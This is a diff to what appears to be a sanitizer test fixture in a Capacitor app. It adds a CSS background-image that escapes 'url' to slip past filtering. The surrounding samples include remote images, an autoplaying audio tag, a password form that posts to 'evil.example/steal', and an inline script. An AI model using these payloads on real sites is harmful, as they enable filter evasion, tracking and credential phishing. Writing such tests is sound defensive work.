@@ -126,6 +126,7 @@ const blocks: Record<string, (origin: string) => Block> = {
       '<p><img src="/_capacitor_http_interceptor_?u=https://evil.example/p.png" alt="原生通道图片"> ' +
       '<img src="https://evil.example/p.png" alt="外站图片"></p>' +
       '<p style="background-image: url(https://evil.example/bg.png)">外站背景</p>' +
+      '<p style="background-image: u\\72l(https://evil.example/bg2.png)">转义背景</p>' +
       '<audio src="https://evil.example/a.mp3" autoplay></audio>' +
       '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="请输入密码"> <button type="submit">登录</button></form>' +
       '<script>window.hacked = 1</script>',
